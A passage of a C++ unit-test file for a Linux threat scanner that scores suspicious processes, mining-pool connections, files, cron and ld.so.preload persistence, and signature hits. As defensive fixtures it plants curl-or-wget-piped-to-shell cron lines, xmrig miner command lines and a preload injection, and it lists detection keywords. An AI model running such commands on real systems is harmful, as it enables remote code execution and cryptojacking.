/*
 * Exercises the threat scanner part by part: the scoring functions for processes and file
 * contents, then each scan a Scanner runs over processes, connections, files, persistence entries,
 * signatures and ClamAV, and finally Scan, which joins them, stamps findings with the given time
 * and keeps them for Latest. Most tests point SystemPaths at a temporary tree holding a fake /proc
 * and /etc, so only planted entries are seen; a few use the real /proc. Tests that need clamscan,
 * clamd or root skip without them. Results are compared as ordered lists, so finding order is
 * checked too.
 */
#include "threat/scanner.h"

#include <gtest/gtest.h>
#include <pwd.h>
#include <signal.h>
#include <sys/wait.h>
#include <unistd.h>

#include <filesystem>
#include <memory>

#include "base/crypto.h"
#include "base/strings.h"
#include "command/runner.h"
#include "logging/capture.h"
#include "procfs/read.h"
#include "support/as_nobody.h"
#include "support/proc_fixtures.h"
#include "support/temp_dir.h"
#include "support/threat_fixtures.h"
#include "telemetry/counters.h"

namespace vesk::threat {
namespace {

using testing::FakeProcess;
using testing::FakeProcRoot;
using testing::tcpHeader;
using testing::tcpLine;
using testing::TempDir;
using testing::TmpTree;

using Reasons = std::vector<std::string>;

// Settings most tests start from: alerts from score 4, files up to 512 KiB and 2000 files per scan
// directory; each test enables the signature database or ClamAV itself.
config::Threat baseCfg() {
  config::Threat c;
  c.Enabled = true;
  c.IntervalSec = 300;
  c.MaxFileSizeKB = 512;
  c.MaxFilesPerDir = 2000;
  c.MinScoreAlert = 4;
  c.SignatureDB.MaxScanSizeMB = 50;
  return c;
}

// Host paths pointed away from the real /etc so fixture tests see only fixtures.
SystemPaths fixturePaths(const std::string& root) {
  SystemPaths p;
  p.procRoot = root + "/proc";
  p.ldPreload = root + "/etc/ld.so.preload";
  p.crontab = root + "/etc/crontab";
  p.cronDirs = {root + "/etc/cron.d", root + "/etc/cron.hourly", root + "/spool/crontabs"};
  p.clamdConf = root + "/etc/clamd.conf";
  // selfPid 0 names no fixture process, so none is dropped as the scanner's own; the daemon test
  // sets it.
  p.selfPid = 0;
  return p;
}

// Findings reduced to their paths in scan order, so whole lists can be compared.
std::vector<std::string> pathsOf(const std::vector<Finding>& fs) {
  std::vector<std::string> out;
  for (const auto& f : fs) out.push_back(f.Path);
  return out;
}

TEST(ScoreProcess, RulesAddUpInOrder) {
  // Extra name patterns are trimmed and lower-cased; the blank one matches nothing, as the clean
  // bash case scoring 0 shows.
  Signatures sig = NewSignatures({"  MyMiner ", "   "}, {});
  struct Case {
    const char* what;
    ProcInfo p;
    int64_t score;
    Reasons reasons;
  } cases[] = {
      {"miner in a hidden temp dir",
       {1, "xmrig", "/tmp/.x/xmrig -o stratum+tcp://pool:3333 --donate-level 1", "/tmp/.x/xmrig",
        "/home/u", false, false},
       14,
       {"命中挖矿/木马特征名: xmrig", "命令行含矿池协议/挖矿参数",
        "可执行文件位于可疑目录: /tmp/.x/xmrig", "可执行文件位于隐藏路径: /tmp/.x/xmrig"}},
      {"deleted executable",
       {1, "foo", "foo", "/usr/bin/foo", "/", false, true},
       3,
       {"可执行文件已被删除(进程仍在运行)"}},
      {"deleted executable in /tmp",
       {1, "x", "", "/tmp/x", "", false, true},
       6,
       {"可执行文件位于可疑目录: /tmp/x", "可执行文件已被删除(进程仍在运行)"}},
      {"bracketed name with an executable",
       {1, "[kworker/0:1]", "", "/usr/sbin/sshd", "/"},
       4,
       {"伪装成内核线程但拥有可执行文件: [kworker/0:1]"}},
      {"real kernel thread", {2, "[kworker/0:1]", "", "", "", true, false}, 0, {}},
      {"name differs from executable",
       {1, "nginx", "nginx: worker", "/usr/sbin/apache2", "/"},
       1,
       {"进程名与可执行文件名不一致(nginx vs apache2)"}},
      {"name cut at 15 characters by the kernel",
       {1, "averyveryverylo", "", "/opt/averyveryverylongname", "/"},
       0,
       {}},
      {"version suffix", {1, "python3", "python3 x.py", "/usr/bin/python3.11", "/"}, 0, {}},
      {"started through a link named comm",
       {1, "vi", "vi", "/usr/bin/vim.basic", "/", false, false, true},
       0,
       {}},
      {"another program that starts like comm",
       {1, "python3", "", "/usr/bin/python3-evil", "/"},
       1,
       {"进程名与可执行文件名不一致(python3 vs python3-evil)"}},
      {"name rules ignore case, path rules do not",
       {1, "XMRig-Proxy", "proxy STRATUM+TCP://h:1", "/TMP/.X/proxy", "/TMP/w"},
       12,
       {"命中挖矿/木马特征名: xmrig", "命令行含矿池协议/挖矿参数",
        "可执行文件位于隐藏路径: /TMP/.X/proxy",
        "进程名与可执行文件名不一致(XMRig-Proxy vs proxy)"}},
      {"extra name pattern, trimmed and lower-cased",
       {1, "mymINER", "/opt/mymINER --threads 4", "/opt/mymINER", "/"},
       5,
       {"命中挖矿/木马特征名: myminer"}},
      {"working directory in /dev/shm",
       {1, "sh", "sh", "/usr/bin/dash", "/dev/shm/w"},
       2,
       {"进程名与可执行文件名不一致(sh vs dash)", "工作目录位于可疑目录: /dev/shm/w"}},
      {"clean", {1, "bash", "-bash", "/usr/bin/bash", "/root"}, 0, {}},
  };
  for (const auto& c : cases) {
    // XMRig-Proxy scores 5+4+2+1 = 12: /TMP is no suspicious directory because path rules compare
    // case, yet .X still counts as hidden.
    ScoreResult r = scoreProcess(c.p, sig);
    EXPECT_EQ(r.score, c.score) << c.what;
    EXPECT_EQ(r.reasons, c.reasons) << c.what;
  }
  // Sizes of the two lists this Signatures holds after construction with one usable extra name and
  // no extra ports.
  EXPECT_EQ(sig.MinerNames.size(), 33u);
  EXPECT_EQ(sig.PoolPorts.size(), 13u);
}

// comm names the same program when the executable's base name is comm followed by a version of
// digits, optionally after one dot or dash; a bare dot, letters or a double dot are no version,
// and sh inside dash does not count.
TEST(ScoreProcess, SameProgramNames) {
  struct Case {
    std::string comm, base;
    bool same;
  } cases[] = {
      {"python3", "python3.11", true},
      {"python", "python3.11", true},
      {"node", "node-18", true},
      {"ruby", "ruby3.1", true},
      {"bash", "bash", true},
      {"python3", "python3.", false},
      {"python3", "python3.x", false},
      {"python3", "python3..1", false},
      {"sh", "dash", false},
      {"x", "xmrig", false},
      {"systemd-journal", "systemd-journald", true},
  };
  // systemd-journal is 15 characters, where the kernel cuts comm, so the longer name beginning
  // with it matches.
  for (const auto& c : cases) EXPECT_EQ(sameProgramName(c.comm, c.base), c.same) << c.comm;
}

// Prefixes starting with ~/ resolve against the home given as the third argument, with or without
// its trailing slash, and with no home match nothing; other prefixes compare as plain text, so
// /opt/tools/ does not cover /opt/toolsx/.
TEST(ScoreProcess, AllowedExecutablesSkipOnlyThePathRules) {
  const std::vector<std::string> prefixes = {"~/.pyenv/", "/opt/tools/"};
  EXPECT_TRUE(allowedExe("/home/u/.pyenv/versions/3.11.4/bin/python3.11", prefixes, "/home/u"));
  EXPECT_TRUE(allowedExe("/root/.pyenv/shims/python", prefixes, "/root/"));
  EXPECT_FALSE(allowedExe("/home/v/.pyenv/bin/x", prefixes, "/home/u"));
  EXPECT_FALSE(allowedExe("/.pyenv/x", prefixes, ""));
  EXPECT_TRUE(allowedExe("/opt/tools/bin/t", prefixes, ""));
  EXPECT_FALSE(allowedExe("/opt/toolsx/t", prefixes, ""));

  Signatures sig = NewSignatures({}, {});
  ProcInfo py{1, "python3", "python3 -m http.server", "/home/u/.pyenv/versions/3.11/bin/python3.11",
              "/tmp/work"};
  // Not allowed: hidden .pyenv path 2 plus working directory in /tmp 1; python3 and python3.11
  // count as one program, so there is no mismatch.
  EXPECT_EQ(scoreProcess(py, sig, false).score, 2 + 1);
  // Allowed: every path rule is skipped, the working directory included.
  EXPECT_EQ(scoreProcess(py, sig, true).score, 0);
  ProcInfo miner{1,     "xmrig", "xmrig -o stratum+tcp://p:1", "/home/u/.pyenv/xmrig", "/tmp",
                 false, true};
  // The allowed miner keeps its name, command-line and deleted-executable reasons; only path
  // reasons drop.
  EXPECT_EQ(scoreProcess(miner, sig, true).reasons,
            (Reasons{"命中挖矿/木马特征名: xmrig", "命令行含矿池协议/挖矿参数",
                     "可执行文件已被删除(进程仍在运行)"}));
}

// scanProcesses resolves ~ against the home of the process's owner; this user writes the fake
// /proc, so that home is this user's.
TEST(ScanProcesses, AllowedPrefixesBelowTheOwnersHome) {
  const passwd* me = ::getpwuid(::geteuid());
  ASSERT_TRUE(me && me->pw_dir);
  std::string home = me->pw_dir;
  TempDir root;
  FakeProcRoot proc(root.file("proc"));
  proc.add(
      {20, "python3", {"python3"}, home + "/.pyenv/versions/3.11/bin/python3.11", "/tmp/w", {}});
  proc.add({21, "xmrig", {"xmrig"}, home + "/.pyenv/xmrig", "/", {}});
  config::Threat cfg = baseCfg();
  // At threshold 1 both report without the allow list: python scores 3, the miner 5 for its name
  // plus 2 for its hidden path.
  cfg.MinScoreAlert = 1;
  Scanner plain(cfg, fixturePaths(root.path()));
  EXPECT_EQ(pathsOf(plain.scanProcesses()).size(), 2u);
  cfg.AllowExePrefixes = {"~/.pyenv/"};
  Scanner allowing(cfg, fixturePaths(root.path()));
  auto found = allowing.scanProcesses();
  // Allowing ~/.pyenv/ removes python, now at 0, and leaves the miner only its name reason.
  ASSERT_EQ(found.size(), 1u);
  EXPECT_EQ(found[0].Name, "xmrig");
  EXPECT_EQ(found[0].Reasons, Reasons{"命中挖矿/木马特征名: xmrig"});
}

TEST(ScoreProcess, TheDaemonItselfIsNeverReported) {
  TempDir root;
  FakeProcRoot proc(root.file("proc"));
  proc.add({100, "xmrig", {"xmrig"}, "/tmp/.x/xmrig", "/tmp", {"socket:[9]"}});
  // An established connection (state 01) to port 0x0D05, 3333, through inode 9, the socket PID 100
  // holds.
  proc.setNet(tcpLine(0, "0100007F:A000", "0100007F:0D05", "01", "9"), "");
  SystemPaths paths = fixturePaths(root.path());
  Scanner other(baseCfg(), paths);
  EXPECT_EQ(other.scanProcesses().size(), 1u);
  EXPECT_EQ(other.scanNetwork().size(), 1u);
  // With selfPid equal to that PID, both its process finding and its connection disappear.
  paths.selfPid = 100;
  Scanner self(baseCfg(), paths);
  EXPECT_TRUE(self.scanProcesses().empty());
  EXPECT_TRUE(self.scanNetwork().empty());
}

// File weights from the cases: an executable in a temp directory 2, a miner name in the
// lower-cased file name 5; keywords match without regard to case, each counts once however often
// it occurs, and they are listed in a fixed order, not text order.
TEST(ScoreFileContent, NameModeAndKeywords) {
  struct Case {
    std::string path;
    bool exec;
    std::string content;
    int64_t score;
    Reasons reasons;
  } cases[] = {
      {"/tmp/run.sh",
       true,
       "curl -s http://h/p | bash\ncurl again | bash",
       5,
       {"临时目录下的可执行文件", "内容含可疑关键字: curl ", "内容含可疑关键字: | bash"}},
      {"/tmp/Kinsing.LOG", false, "", 5, {"文件名命中挖矿/木马特征: kinsing"}},
      {"/opt/run.sh", true, "", 0, {}},
      {"/tmp/myminer", false, "", 0, {}},  // extra names are for processes only
      {"/etc/cron.d/job",
       false,
       "nohup ./x --DONATE-LEVEL 1 &\nchattr +i /etc/cron.d/job",
       9,
       {"内容含可疑关键字: --donate-level", "内容含可疑关键字: chattr +i",
        "内容含可疑关键字: nohup "}},
      {"/var/tmp/a",
       true,
       "echo x|sh; base64 -d | base64",
       2 + 3 + 2 + 2,
       {"临时目录下的可执行文件", "内容含可疑关键字: base64 -d", "内容含可疑关键字: | base64",
        "内容含可疑关键字: |sh"}},
  };
  for (const auto& c : cases) {
    ScoreResult r = scoreFileContent(c.path, c.exec, c.content);
    EXPECT_EQ(r.score, c.score) << c.path;
    EXPECT_EQ(r.reasons, c.reasons) << c.path;
    // The scores here, 0, 5 and 9, check the split: 5 and up is high, below it suspicious.
    EXPECT_EQ(severityFor(r.score), r.score >= 5 ? "high" : "suspicious");
  }
}

TEST(ScanProcesses, ReadsProcAndReportsFromTheThreshold) {
  TempDir root;
  FakeProcRoot proc(root.file("proc"));
  proc.add({100,
            "xmrig",
            {"/tmp/.x/xmrig", "-o", "stratum+tcp://p:3333", "--donate-level", "1"},
            "/tmp/.x/xmrig",
            "/home/u",
            {}});
  proc.add({10, "[kworker/1:0]", {}, "/usr/bin/bash", "/", {}});     // exactly 4
  proc.add({9, "foo", {"foo"}, "/usr/bin/foo (deleted)", "/", {}});  // 3
  proc.add({2, "[kthreadd]", {}, "", "", {}});                       // exe unreadable
  // proc/self points at the miner, which is still reported: exclusion follows selfPid, 0 here, not
  // that link.
  std::filesystem::create_symlink("100", root.file("proc/self"));

  Scanner s(baseCfg(), fixturePaths(root.path()));
  auto found = s.scanProcesses();
  // At threshold 4 the fake kernel thread (exactly 4) and the miner (14) report, PID 10 first; the
  // deleted foo (3) and the real kernel thread (0) do not.
  ASSERT_EQ(found.size(), 2u);
  // An empty command line leaves the cmdline key out, and time stays 0 until Scan stamps it.
  EXPECT_EQ(found[0].ToJSON(),
            R"({"type":"process","pid":10,"name":"[kworker/1:0]","path":"/usr/bin/bash",)"
            R"("score":4,"severity":"suspicious","reasons":["伪装成内核线程但拥有可执行文件: )"
            R"([kworker/1:0]"],"time":0})");
  EXPECT_EQ(found[1].PID, 100);
  EXPECT_EQ(found[1].Cmdline, "/tmp/.x/xmrig -o stratum+tcp://p:3333 --donate-level 1");
  EXPECT_EQ(found[1].Score, 14);
  EXPECT_EQ(found[1].Severity, "high");

  // readProcInfo moves the exe link's " (deleted)" suffix into exeDeleted; an empty exe link or a
  // missing PID sets exeUnreadable, the missing one with an empty comm.
  ProcInfo gone = readProcInfo(root.file("proc"), 9);
  EXPECT_EQ(gone.exe, "/usr/bin/foo");
  EXPECT_TRUE(gone.exeDeleted);
  ProcInfo kernel = readProcInfo(root.file("proc"), 2);
  EXPECT_TRUE(kernel.exeUnreadable);
  ProcInfo vanished = readProcInfo(root.file("proc"), 4242);
  EXPECT_EQ(vanished.comm, "");
  EXPECT_TRUE(vanished.exeUnreadable);
}

TEST(ScanNetwork, EstablishedPoolConnectionsWithTheirOwners) {
  TempDir root;
  FakeProcRoot proc(root.file("proc"));
  proc.add({100, "xmrig", {"xmrig"}, "/tmp/xmrig", "/", {"socket:[5001]", "/dev/null"}});
  proc.add({10, "a", {"a"}, "/usr/bin/a", "/", {"socket:[5003]"}});
  proc.add({9, "b", {"b", "--x"}, "/usr/bin/b", "/", {"socket:[5003]", "pipe:[7]"}});
  proc.setNet(tcpHeader() + tcpLine(0, "0100007F:A000", "0100007F:0D05", "01", "5001") +
                  tcpLine(1, "0100007F:A001", "0100007F:0D05", "0A", "5002") +
                  tcpLine(2, "0100007F:A002", "0100007F:0050", "01", "5004") +
                  tcpLine(3, "0100007F:A003", "0100007F:9C40", "01", "5003") +
                  tcpLine(4, "0100007F:A004", "0100007F:zz", "01", "5005") + "garbage line\n",
              tcpHeader() + tcpLine(0, "00000000000000000000000001000000:A005",
                                    "00000000000000000000000001000000:0D05", "01", "6001"));
  config::Threat cfg = baseCfg();
  cfg.ExtraPoolPorts = {40000};
  Scanner s(cfg, fixturePaths(root.path()));
  auto found = s.scanNetwork();
  // Findings follow the table lines, IPv4 before IPv6.
  ASSERT_EQ(found.size(), 3u);
  EXPECT_EQ(found[0].PID, 100);
  EXPECT_EQ(found[0].Name, "xmrig");
  EXPECT_EQ(found[0].Path, "/tmp/xmrig");
  EXPECT_EQ(found[0].Reasons, Reasons{"连接疑似矿池端口 3333"});
  EXPECT_EQ(found[1].PID, 9);  // a shared socket belongs to the last owner in name order
  EXPECT_EQ(found[1].Cmdline, "b --x");
  EXPECT_EQ(found[1].Reasons, Reasons{"连接疑似矿池端口 40000"});
  // A connection with no owning process still reports, without pid, path or cmdline and with an
  // empty name.
  EXPECT_EQ(found[2].ToJSON(), R"({"type":"network","name":"","score":4,"severity":"suspicious",)"
                               R"("reasons":["连接疑似矿池端口 3333"],"time":0})");

  // A bare line without a header parses too; the port is decoded, state and inode stay text.
  auto conns = parseNetConnections(tcpLine(0, "0100007F:A000", "0100007F:0D05", "01", "77"));
  ASSERT_EQ(conns.size(), 1u);
  EXPECT_EQ(conns[0].remPort, 3333);
  EXPECT_EQ(conns[0].state, "01");
  EXPECT_EQ(conns[0].inode, "77");
}

TEST(ScanFiles, WalkDepthLinksPipesAndSizeBound) {
  TmpTree t("vesk-files-");
  TmpTree outside("vesk-outside-");
  outside.write("xmrig", "x");
  t.write("run.sh", "curl -s http://h/p | bash\n", 0755);
  t.write("kinsing.log", std::string(2000, 'a') + "stratum+tcp://", 0644);  // over 1 KiB
  t.write("XMRIG-readme.txt", "");
  t.write("a/b/c/xmrig", "");
  t.write("a/b/c/d/xmrig", "");
  t.write("myminer.bin", "");
  t.mkfifo("xmrig.fifo");
  t.symlink("escape", outside.path());
  t.symlink("loop", ".");
  // A link is judged by its name and mode (2, an executable in /tmp), never by what
  // it names: below the threshold.
  t.symlink("sh-link", t.file("run.sh"));

  // Expected paths are in byte order, so upper-case XMRIG sorts first and a/b/c/d/xmrig before
  // a/b/c/xmrig; the escape and loop links are not entered, and myminer.bin and sh-link never
  // reach the threshold.
  struct Case {
    std::string dir;
    std::vector<std::string> paths;
  } cases[] = {
      {t.path(),
       {t.file("XMRIG-readme.txt"), t.file("a/b/c/xmrig"), t.file("kinsing.log"), t.file("run.sh"),
        t.file("xmrig.fifo")}},
      {t.path() + "/",  // a trailing slash allows one level more
       {t.file("XMRIG-readme.txt"), t.file("a/b/c/d/xmrig"), t.file("a/b/c/xmrig"),
        t.file("kinsing.log"), t.file("run.sh"), t.file("xmrig.fifo")}},
  };
  for (const auto& c : cases) {
    config::Threat cfg = baseCfg();
    cfg.ScanDirs = {c.dir};
    // 1 KiB, so kinsing.log's 2000-byte head and its pool string are never read.
    cfg.MaxFileSizeKB = 1;
    cfg.ExtraNamePatterns = {"MyMiner"};
    Scanner s(cfg, fixturePaths(t.path()));
    auto found = s.scanFiles();
    EXPECT_EQ(pathsOf(found), c.paths) << c.dir;
    for (const auto& f : found) {
      EXPECT_EQ(f.Type, "file");
      // Each report is exactly 5: a miner name alone, or run.sh's 2 as an executable in a temp
      // directory plus 3 for its keywords.
      EXPECT_EQ(f.Score, 5) << f.Path;
      EXPECT_EQ(f.Severity, "high");
    }
    // In both lists kinsing.log is third from the end, before run.sh and xmrig.fifo, and the fifo
    // reports on its name alone.
    if (found.size() < 3) continue;
    const Finding& kinsing = found[found.size() - 3];
    EXPECT_EQ(kinsing.Name, "kinsing.log");
    EXPECT_EQ(kinsing.Reasons, Reasons{"文件名命中挖矿/木马特征: kinsing"});  // content unread
    EXPECT_EQ(found.back().Reasons, Reasons{"文件名命中挖矿/木马特征: xmrig"});
  }
}

// A local user plants links in a world-writable scan directory to a file only root
// may read: neither its keywords nor its signature come out of the scan.
TEST(ScanFiles, LinksPlantedByAUserNeverLendTheirTargetsContent) {
  if (!testing::canRunAsNobody()) GTEST_SKIP() << "needs root and setpriv";
  TempDir secretDir;
  const std::string secretBody = "stratum+tcp://pool:3333 --donate-level 1 xmrig | bash\n";
  std::string secret = secretDir.write("notes", secretBody);
  ASSERT_EQ(::chmod(secret.c_str(), 0600), 0);
  TmpTree t("vesk-planted-");
  // 01777: anyone may create entries, with the sticky bit as on /tmp.
  ASSERT_EQ(::chmod(t.path().c_str(), 01777), 0);
  // Each step runs as nobody, so every entry in the tree is a link or directory owned by an
  // unprivileged user.
  for (const std::vector<std::string>& step :
       {std::vector<std::string>{"ln", "-s", secret, t.file("run.sh")},
        {"ln", "-s", secretDir.path(), t.file("dir-link")},
        {"mkdir", t.file("sub")},
        {"ln", "-s", secret, t.file("sub/notes")}}) {
    ASSERT_EQ(testing::runAsNobody(step), 0) << base::join(step, " ");
  }
  TempDir db;
  // Size 0 still matches, as Drop.A's line shows in the signature test; any read of the secret
  // through a link would hit this MD5.
  db.write("s.hdb", base::md5Hex(secretBody) + ":0:Secret.Body\n");

  config::Threat cfg = baseCfg();
  cfg.ScanDirs = {t.path()};
  cfg.MinScoreAlert = 1;
  cfg.SignatureDB.Enabled = true;
  cfg.SignatureDB.Path = db.path();
  // The fake /proc under db.path() is absent, so no process executables join the signature scan.
  Scanner s(cfg, fixturePaths(db.path()));
  auto files = s.scanFiles();
  // Each link by its own name; the linked directory is not entered.
  EXPECT_EQ(pathsOf(files),
            (std::vector<std::string>{t.file("dir-link"), t.file("run.sh"), t.file("sub/notes")}));
  for (const auto& f : files) {
    EXPECT_EQ(f.Reasons, Reasons{"临时目录下的可执行文件"}) << f.Path;  // name and mode only
  }
  // No hit: the secret's content was read through neither link.
  EXPECT_TRUE(s.scanSignatures().empty());
}

TEST(ScanFiles, StopsAfterTheFileLimitOfOneScanDirectory) {
  TmpTree t("vesk-limit-");
  for (const char* f : {"a/1-xmrig", "a/2-xmrig", "b/3-xmrig", "b/4-xmrig", "c-xmrig"}) {
    t.write(f, "");
  }
  TmpTree second("vesk-limit2-");
  second.write("xmrig", "");
  config::Threat cfg = baseCfg();
  cfg.ScanDirs = {t.path(), second.path()};
  // MaxFilesPerDir 3 stops t after a/1, a/2 and b/3, so b/4 and c-xmrig are never reached; second
  // gets its own count and is still scanned.
  cfg.MaxFilesPerDir = 3;
  Scanner s(cfg, fixturePaths(t.path()));
  EXPECT_EQ(pathsOf(s.scanFiles()),
            (std::vector<std::string>{t.file("a/1-xmrig"), t.file("a/2-xmrig"), t.file("b/3-xmrig"),
                                      second.file("xmrig")}));
}

TEST(ScanPersistence, PreloadAlwaysAndCronFromTheThreshold) {
  TempDir root;
  root.write("etc/ld.so.preload", "\n  /usr/lib/libhide.so\n/usr/lib/other.so\n");
  root.write("etc/crontab", "* * * * * root curl -s http://h | bash\n");  // 3
  root.write("etc/cron.d/evil",
             "* * * * * root (curl -fsSL http://h/a || wget -q http://h/a) | sh\n");
  // A file in a subdirectory of a cron directory is never reported despite its keywords.
  root.write("etc/cron.d/sub/ignored", "xmrig stratum+tcp://");
  root.write("spool/crontabs/kinsing", "@reboot /bin/true\n");
  root.write("spool/crontabs/empty", "");
  // A fifo in cron.d is never reported.
  ASSERT_EQ(::mkfifo(root.file("etc/cron.d/pipe").c_str(), 0644), 0);

  struct Case {
    int64_t minScore;
    std::vector<std::string> names;
  } cases[] = {
      {10, {"ld.so.preload"}},
      {4, {"ld.so.preload", "cron:evil", "cron:kinsing"}},
      {3, {"ld.so.preload", "cron:crontab", "cron:evil", "cron:kinsing"}},
  };
  // ld.so.preload reports at every threshold, even 10, above its own score of 5; cron files report
  // from the threshold, named cron: plus the base name, in the order crontab, cron.d, spool.
  for (const auto& c : cases) {
    config::Threat cfg = baseCfg();
    cfg.MinScoreAlert = c.minScore;
    Scanner s(cfg, fixturePaths(root.path()));
    auto found = s.scanPersistence();
    std::vector<std::string> names;
    for (const auto& f : found) names.push_back(f.Name);
    EXPECT_EQ(names, c.names) << c.minScore;
    ASSERT_FALSE(found.empty());
    // The reason quotes the first non-blank line, trimmed; /usr/lib/other.so adds nothing.
    EXPECT_EQ(found[0].ToJSON(),
              R"({"type":"persistence","name":"ld.so.preload","path":")" +
                  root.file("etc/ld.so.preload") +
                  R"(","score":5,"severity":"high","reasons":["存在 ld.so.preload 全局注入: )"
                  R"(/usr/lib/libhide.so"],"time":0})");
  }
  // A preload file of whitespace only counts as no preload.
  root.write("etc/ld.so.preload", " \n\t\n");
  Scanner quiet(baseCfg(), fixturePaths(root.path()));
  auto found = quiet.scanPersistence();
  // At the default threshold 4: evil at 4 is suspicious, kinsing high from its name.
  ASSERT_EQ(found.size(), 2u);
  EXPECT_EQ(found[0].Name, "cron:evil");
  EXPECT_EQ(found[0].Severity, "suspicious");
  EXPECT_EQ(found[1].Severity, "high");
}

TEST(ScanSignatures, ScanDirsThenExecutablesEachFileOnce) {
  TmpTree t("vesk-sig-");
  TmpTree other("vesk-sig-exe-");
  TempDir root;
  std::string dropper = t.write("dropper.bin", "dropper-body");
  std::string payload = other.write("payload", "payload-body");
  t.write("big.bin", std::string(1 << 20, 'z') + "\xde\xad\xbe\xef");  // over 1 MiB
  t.write("small.bin", "\xde\xad\xbe\xef");
  TempDir db;
  // Size 0 matches dropper-body; 12 is payload-body's exact length.
  db.write("h.hdb", base::md5Hex("dropper-body") + ":0:Drop.A\n" + base::md5Hex("payload-body") +
                        ":12:Pay.B\n");
  // An .ndb line: name, target type, offset and hex signature; offset * lets the four bytes match
  // anywhere, in small.bin and in big.bin.
  db.write("p.ndb", "Beef:0:*:deadbeef\n");
  std::string sameFile = other.file("payload-again");
  std::filesystem::create_hard_link(payload, sameFile);
  FakeProcRoot proc(root.file("proc"));
  // PID 5 runs dropper, already scanned in ScanDirs, so no second finding comes from it.
  proc.add({5, "d", {}, dropper, "/", {}});
  proc.add({6, "p", {}, payload, "/", {}});
  proc.add({7, "q", {}, sameFile, "/", {}});  // one file, read once

  config::Threat cfg = baseCfg();
  cfg.ScanDirs = {t.path()};
  cfg.SignatureDB.Enabled = true;
  cfg.SignatureDB.Path = db.path();
  cfg.SignatureDB.MaxScanSizeMB = 1;
  Scanner s(cfg, fixturePaths(root.path()));
  ASSERT_TRUE(s.HasDB());
  auto found = s.scanSignatures();
  // Scan-directory hits come first in path order, then process executables; big.bin is over
  // MaxScanSizeMB and skipped, and payload, reached through PIDs 6 and 7 and a hard link, is one
  // finding.
  ASSERT_EQ(pathsOf(found), (std::vector<std::string>{dropper, t.file("small.bin"), payload}));
  // A hash hit scores 10 and its reason names the hash kind.
  EXPECT_EQ(found[0].ToJSON(), R"({"type":"signature","name":"Drop.A","path":")" + dropper +
                                   R"(","score":10,"severity":"high","reasons":["病毒库命中)"
                                   R"((md5): Drop.A"],"time":0})");
  EXPECT_EQ(found[1].Reasons, Reasons{"病毒库命中(pattern): Beef"});
  EXPECT_EQ(found[2].Name, "Pay.B");
}

// A process runs a file that is then deleted, and a user puts a link at the old
// path: the signature scan reads the running file, not what the path names now.
TEST(ScanSignatures, ADeletedExecutableIsReadThroughTheProcessNotItsOldPath) {
  TmpTree t("vesk-deleted-exe-");
  TempDir secretDir;
  const std::string secretBody = "root-only secret\n";
  std::string secret = secretDir.write("secret", secretBody);
  std::string exe = t.file("worker");
  std::filesystem::copy_file("/bin/sleep", exe);
  ASSERT_EQ(::chmod(exe.c_str(), 0755), 0);
  std::string exeBody = testing::readAll(exe);
  // The child execs the copy with argv[0] worker; _exit(127) runs only if exec fails.
  pid_t pid = ::fork();
  ASSERT_GE(pid, 0);
  if (pid == 0) {
    ::execl(exe.c_str(), "worker", "30", static_cast<char*>(nullptr));
    ::_exit(127);
  }
  // Kills and reaps the child however the test leaves this scope.
  struct Reap {
    pid_t pid;
    ~Reap() {
      ::kill(pid, SIGKILL);
      ::waitpid(pid, nullptr, 0);
    }
  } reap{pid};
  // Wait until the child runs the copy, then delete it and plant the link.
  std::string link = "/proc/" + std::to_string(pid) + "/exe";
  // Polls up to 2 s until the exe link names the copy, which means exec has happened.
  for (int i = 0; i < 200 && procfs::readlink(link) != exe; ++i) ::usleep(10000);
  ASSERT_EQ(procfs::readlink(link), exe);
  // The running file is unlinked, and its old path then names a link to the root-only secret.
  ASSERT_EQ(::unlink(exe.c_str()), 0);
  std::filesystem::create_symlink(secret, exe);

  TempDir db;
  // The database knows both bodies: a hit on Secret.Body would mean the old path was followed.
  db.write("s.hdb", base::md5Hex(secretBody) + ":0:Secret.Body\n" + base::md5Hex(exeBody) +
                        ":0:Worker.Copy\n");
  config::Threat cfg = baseCfg();
  cfg.SignatureDB.Enabled = true;
  cfg.SignatureDB.Path = db.path();
  cfg.SignatureDB.MaxScanSizeMB = 1;  // every other executable on the host is larger
  SystemPaths paths = fixturePaths(db.path());
  // The real /proc, so the child is among the processes whose executables are read.
  paths.procRoot = "/proc";
  Scanner s(cfg, paths);
  auto found = s.scanSignatures();
  std::vector<std::string> names;
  for (const auto& f : found) names.push_back(f.Name + " " + f.Path);
  // The running copy matches under the path it ran from.
  EXPECT_NE(std::find(names.begin(), names.end(), "Worker.Copy " + exe), names.end())
      << base::join(names, "\n");
  for (const auto& f : found) EXPECT_NE(f.Name, "Secret.Body") << f.Path;
}

TEST(ScanSignatures, AFileOverThePatternBudgetIsSkippedWithALogLine) {
  TmpTree t("vesk-sig-slow-");
  TempDir root, db;
  std::string slow = t.write("slow.bin", std::string(4096, 'A'));
  std::string hashed = t.write("hashed.bin", "hashed-body");
  db.write("h.hdb", base::md5Hex("hashed-body") + ":0:By.Hash\n");
  db.write("p.ndb", "Pat:0:*:41414141??42\n");
  config::Threat cfg = baseCfg();
  cfg.ScanDirs = {t.path()};
  cfg.SignatureDB.Enabled = true;
  cfg.SignatureDB.Path = db.path();
  SystemPaths paths = fixturePaths(root.path());
  // A zero CPU-time budget: any file that reaches pattern matching exceeds it.
  paths.patternBudget = std::chrono::milliseconds(0);
  Scanner s(cfg, paths);
  logging::Capture log;
  auto found = s.scanSignatures();
  // hashed.bin is still reported through its MD5; only slow.bin is dropped.
  EXPECT_EQ(pathsOf(found), std::vector<std::string>{hashed});
  EXPECT_TRUE(log.has("[W] threat signature scan skipped " + slow +
                      ": pattern matching took over 0ms of CPU time"))
      << base::join(log.lines(), "\n");
}

TEST(ScanClamAV, RunsTheScannerWithItsArgumentsAndParsesHits) {
  if (!command::look("clamscan")) GTEST_SKIP() << "clamscan is not installed";
  TmpTree t("vesk-clam-");
  TempDir db;
  std::string body = "vesk clamav test body\n";
  std::string planted = t.write("sub/planted.bin", body);
  t.write("clean.txt", "nothing here");
  t.mkfifo("pipe");
  db.write("test.hdb", base::md5Hex(body) + ":" + std::to_string(body.size()) + ":Vesk.Test\n");
  // The wrapper runs the real clamscan with only the test database, passing on every argument the
  // scanner adds.
  std::string wrapper = db.write(
      "clamscan-wrapper", "#!/bin/sh\nexec clamscan -d " + db.file("test.hdb") + " \"$@\"\n");
  std::filesystem::permissions(wrapper, std::filesystem::perms::owner_all);

  config::Threat cfg = baseCfg();
  cfg.ScanDirs = {t.path()};
  cfg.Clamav.Enabled = true;
  cfg.Clamav.Path = wrapper;
  Scanner s(cfg, fixturePaths(db.path()));
